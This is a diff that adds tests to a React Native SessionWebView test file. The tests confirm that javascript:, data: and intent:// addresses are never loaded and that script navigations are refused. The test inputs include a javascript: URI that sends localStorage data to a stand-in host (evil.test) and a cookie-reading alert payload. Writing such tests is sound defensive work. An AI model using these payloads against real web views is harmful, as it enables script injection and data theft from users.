@@ -131,6 +131,24 @@ describe('SessionWebView loading rule (Android)', () => {
   });
 });
 
+describe('SessionWebView and addresses that are no web address', () => {
+  it.each(['javascript:fetch("https://evil.test/?"+localStorage.length)', 'data:text/html,<script>parent.alert(1)</script>', 'intent://x#Intent;end'])(
+    'loads nothing for a first address %s',
+    (address) => {
+      show({ source: { uri: address, headers } });
+      expect(mockWebViews).toHaveLength(0);
+    },
+  );
+
+  it('refuses a navigation of the page to a script address, and hands the view the link check', () => {
+    show();
+    expect(navigate('javascript:alert(document.cookie)')).toBe(false);
+    expect(given().source.uri).toBe(universityPage);
+    expect(given().linkCheck?.('javascript:alert(1)')).toBe(false);
+    expect(given().linkCheck?.(universityPage)).toBe(true);
+  });
+});
+
 describe('SessionWebView on iOS', () => {
   beforeEach(() => {
     mockPlatform = 'ios';
